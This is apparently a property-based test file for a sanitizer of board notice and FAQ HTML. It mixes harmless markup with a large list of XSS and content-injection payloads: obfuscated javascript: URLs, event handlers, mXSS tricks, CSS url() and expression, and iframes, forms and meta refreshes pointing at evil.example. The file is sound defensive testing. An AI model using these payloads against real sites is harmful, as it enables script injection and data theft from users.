/**
 * The notice and FAQ bodies as the detail view shows them: the server's text
 * prepared (line ends, sizes) and wrapped in the shown document. Bodies are
 * made of harmless parts (text, paragraphs, lists, tables, links, the
 * application server's images) with hostile parts mixed in; the shown
 * document is read as a browser reads it.
 */
import * as fc from 'fast-check';
import { JSDOM } from 'jsdom';

import { prepareBoardContent } from './board_content';
import { boardHtmlDocument } from './board_html';

const APP = 'http://127.0.0.1:8080/app';
const APP_ORIGIN = 'http://127.0.0.1:8080';

/** A part of a body: its HTML, the texts that must show (in order), and the harmless images and links in it. */
interface Part {
  html: string;
  text: string[];
  images: number;
  links: number;
}

const escapeHtml = (t: string) => t.replace(/&/g, '&amp;').replace(/</g, '&lt;').replace(/>/g, '&gt;').replace(/"/g, '&quot;').replace(/'/g, '&#39;');

// Harmless text, HTML's own characters among it ("5" left out, so that no "15px" appears in it).
const text = fc
  .string({ unit: fc.constantFrom(...'가나다공지안내학사일정abcXYZ012346789 .,!?:;()[]{}\'"&<>/-=+*#@$%~'.split('')), minLength: 1, maxLength: 12 })
  .map((t): Part => ({ html: escapeHtml(t), text: [t], images: 0, links: 0 }));

const wrap = (open: string, close: string) => (p: Part): Part => ({ ...p, html: `${open}${p.html}${close}` });

const harmless: fc.Arbitrary<Part> = fc.oneof(
  { weight: 4, arbitrary: text },
  fc.tuple(fc.constantFrom(['<p>', '</p>'], ['<b>', '</b>'], ['<span style="color: #FF0000">', '</span>'], ['<h3>', '</h3>'], ['<ul><li>', '</li></ul>'], ['<table border="1"><tr><td>', '</td></tr></table>'], ['<font color="blue">', '</font>'], ['<div style="font-size: 15px">', '</div>']), text).map(([[o, c], t]) => wrap(o, c)(t)),
  fc.tuple(fc.constantFrom('https://www.example.com/guide', 'http://127.0.0.1:8080/app/notice.asp?no=3', 'mailto:help@example.com', 'tel:0212345678'), text).map(([href, t]) => ({ ...t, html: `<a href="${href}">${t.html}</a>`, links: 1 })),
  fc.constantFrom('/files/notice.png', 'http://127.0.0.1:8080/files/a.jpg', '/app/upload/b.gif').map((src) => ({ html: `<img src="${src}" alt="">`, text: [], images: 1, links: 0 })),
  fc.constant<Part>({ html: '\r\n', text: [], images: 0, links: 0 }),
);

// What a hostile part would do if it acted: set this flag on the window.
const ACT = 'window.pwned=1';
// Image addresses on no origin but the application server's, some of them close to it.
const foreignImage = fc.constantFrom(
  'http://127.0.0.1:8081/x.png', 'https://127.0.0.1:8080/x.png', 'http://127.0.0.1:8080.evil.example/x.png', 'http://127.0.0.1:8080@evil.example/x.png',
  'http://evil.example\\@127.0.0.1:8080/x.png', '//evil.example/x.png', '/\\evil.example/x.png', '\\\\evil.example\\x.png', 'https://evil.example/x.png',
  'data:image/svg+xml,<svg onload="window.pwned=1"/>', 'data:image/png;base64,iVBORw0KGgo=', 'javascript:window.pwned=1', ' http://evil.example/x.png',
);
const scriptUrl = fc.constantFrom(
  `javascript:${ACT}`, `JaVaScRiPt:${ACT}`, ` javascript:${ACT}`, `java\tscript:${ACT}`, `java&#x09;script:${ACT}`, `&#106;avascript:${ACT}`,
  `javascript&colon;${ACT}`, `\u0001javascript:${ACT}`, `vbscript:${ACT}`, `data:text/html,<script>${ACT}</script>`, `jav&#x0A;ascript:${ACT}`,
  `&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A${ACT}`, `&#0000106avascript:${ACT}`, `javascript&NewLine;:${ACT}`, `jav\u0000ascript:${ACT}`,
  `javascript:/*https://www.example.com*/${ACT}`,
);
const handler = fc.constantFrom('onclick', 'onmouseover', 'onerror', 'onload', 'OnFocus');
const quoted = (value: string) => fc.constantFrom(`"${value}"`, `'${value}'`, value.replace(/\s/g, ''));

// Parts that act in a browser as they come: scripts and event handlers.
const acting: fc.Arbitrary<Part> = fc.oneof(
  fc.constantFrom(`<script>${ACT}</script>`, `<SCRIPT type="text/javascript">${ACT}</SCRIPT>`).map((html) => ({ html, text: [], images: 0, links: 0 })),
  fc.tuple(handler, quoted(ACT), text, fc.constantFrom('p', 'b', 'span', 'div', 'td', 'a')).map(([on, value, t, tag]) => ({
    ...t,
    html: tag === 'td' ? `<table><tr><td ${on}=${value}>${t.html}</td></tr></table>` : `<${tag} ${on}=${value}>${t.html}</${tag}>`,
  })),
  fc.tuple(handler, quoted(ACT)).map(([on, value]) => ({ html: `<img src="/files/a.png" ${on}=${value}>`, text: [], images: 1, links: 0 })),
);

const hostile: fc.Arbitrary<Part> = fc.oneof(
  acting,
  fc.constant<Part>({ html: '<script src="https://evil.example/x.js"></script>', text: [], images: 0, links: 0 }),
  // Handlers that this reading does not run, but a browser does.
  fc.tuple(fc.constantFrom('onpointerdown', 'onanimationstart', 'onbeforetoggle', 'onfocusin'), text).map(([on, t]) => ({ ...t, html: `<span ${on}="${ACT}">${t.html}</span>` })),
  fc.tuple(scriptUrl, text).map(([href, t]) => ({ ...t, html: `<a href="${href}">${t.html}</a>` })),
  foreignImage.map((src) => ({ html: `<img src="${src.replace(/"/g, '&quot;')}">`, text: [], images: 0, links: 0 })),
  foreignImage.map((src) => ({ html: `<img src="/files/a.png" srcset="${src.replace(/"/g, '&quot;')} 2x">`, text: [], images: 1, links: 0 })),
  fc.constantFrom(
    `<iframe src="javascript:parent.pwned=1"></iframe>`, '<iframe src="https://evil.example/"></iframe>', `<iframe srcdoc="<script>parent.pwned=1</script>"></iframe>`,
    '<frame src="https://evil.example/">', '<object data="https://evil.example/x.swf"></object>', '<embed src="https://evil.example/x.swf">',
    `<svg onload="${ACT}"><circle r="1"/></svg>`, `<svg><a href="javascript:${ACT}"><text>x</text></a></svg>`, `<math><mtext><table><mglyph><style><img src=x onerror="${ACT}"></style></mglyph></table></mtext></math>`,
    `<noscript><p title="</noscript><img src=x onerror=${ACT}>"></noscript>`, `<style>@import url(https://evil.example/x.css); body { background: url(https://evil.example/y.png) }</style>`,
    '<link rel="stylesheet" href="https://evil.example/z.css">', '<meta http-equiv="refresh" content="0; url=https://evil.example/">', '<base href="https://evil.example/">',
    '<form action="https://evil.example/steal"><input name="q"><button formaction="https://evil.example/">x</button></form>', '<table background="https://evil.example/t.png"><tr><td></td></tr></table>',
    '<video poster="https://evil.example/p.png"></video>', '<p style="background:url(https://evil.example/bg.png)"></p>', `<p style="width: expression(${ACT})"></p>`,
    '<div style="background-image: u\\72l(https://evil.example/b.png)"></div>', '<p style="border: 1px solid url(https://evil.example/b.png)"></p>', '<span style="font-family: Gulim, url(https://evil.example/f.woff)"></span>', '<li style="list-style-type: url(https://evil.example/l.png)"></li>', `<img src="x" alt="\`" onerror="${ACT}">`,
  ).map((html) => ({ html, text: [], images: 0, links: 0 })),
  // "<!-->" is a whole comment: the image is an element and "-->" is text.
  fc.constant<Part>({ html: `<!--><img src=x onerror="${ACT}">-->`, text: ['-->'], images: 0, links: 0 }),
);

const body = fc.array(fc.oneof(harmless, hostile), { minLength: 1, maxLength: 12 }).map((parts) => ({
  html: parts.map((p) => p.html).join(''),
  text: parts.flatMap((p) => p.text),
  images: parts.reduce((n, p) => n + p.images, 0),
  links: parts.reduce((n, p) => n + p.links, 0),
}));

/** A document as a browser reads it, scripts allowed, with every element's events fired: anything in it that can act does. */
function inBrowser(documentHtml: string) {
  const dom = new JSDOM(documentHtml, { runScripts: 'dangerously', url: `${APP}/board` });
  const { window } = dom;
  const all = [...window.document.body.querySelectorAll('*')];
  for (const element of all) {
    for (const type of ['click', 'mouseover', 'load', 'error', 'focus']) element.dispatchEvent(new window.Event(type, { bubbles: false }));
  }
  return { window, body: window.document.body, all };
}

const RESOURCE_ATTRIBUTES = ['srcset', 'background', 'poster', 'data', 'action', 'formaction', 'xlink:href', 'ping', 'lowsrc', 'dynsrc', 'srcdoc'];
const ACTING_ELEMENTS = 'script, iframe, frame, frameset, object, embed, applet, form, input, button, base, meta, link, style, svg, math, noscript, template';

describe('a shown notice body, whatever hostile parts it holds', () => {
  it('would act in this reading if it were shown as it comes (the check can fail)', () => {
    fc.assert(
      fc.property(acting, ({ html }) => {
        const { window } = inBrowser(`<!DOCTYPE html><html><body>${html}</body></html>`);
        expect((window as unknown as { pwned?: unknown }).pwned).toBe(1);
        window.close();
      }),
      { numRuns: 50 },
    );
  });

  it('runs nothing, loads nothing from elsewhere, and keeps its text, links and own images', () => {
    fc.assert(
      fc.property(body, ({ html, text: expectedText, images, links }) => {
        const { window, body: shownBody, all } = inBrowser(boardHtmlDocument(prepareBoardContent(html), APP));
        expect((window as unknown as { pwned?: unknown }).pwned).toBeUndefined();
        expect(shownBody.querySelector(ACTING_ELEMENTS)).toBeNull();
        for (const element of all) {
          for (const { name, value } of element.attributes) {
            expect(name.toLowerCase()).not.toMatch(/^on/);
            expect(RESOURCE_ATTRIBUTES).not.toContain(name.toLowerCase());
            if (name === 'style') expect(value).not.toMatch(/url\s*\(|expression|image-set|@import|javascript:|\\/i);
          }
        }
        const imageSources = [...shownBody.querySelectorAll('img')].map((img) => new URL(img.getAttribute('src') ?? '', `${APP}/board`));
        for (const src of imageSources) expect(src.origin).toBe(APP_ORIGIN);
        const hrefs = [...shownBody.querySelectorAll('a[href]')].map((a) => new URL(a.getAttribute('href') ?? '', `${APP}/board`).protocol);
        for (const protocol of hrefs) expect(['http:', 'https:', 'mailto:', 'tel:']).toContain(protocol);
        // The harmless parts are all there: their texts in order, their links and images; nothing of a hostile part shows as text.
        const shownText = shownBody.textContent ?? '';
        expect(shownText).not.toContain('pwned');
        let from = 0;
        for (const t of expectedText) {
          const at = shownText.indexOf(t, from);
          expect([t, at]).not.toEqual([t, -1]);
          from = at + t.length;
        }
        expect(hrefs).toHaveLength(links);
        expect(imageSources).toHaveLength(images);
        window.close();
      }),
      { numRuns: 100 },
    );
  });
});
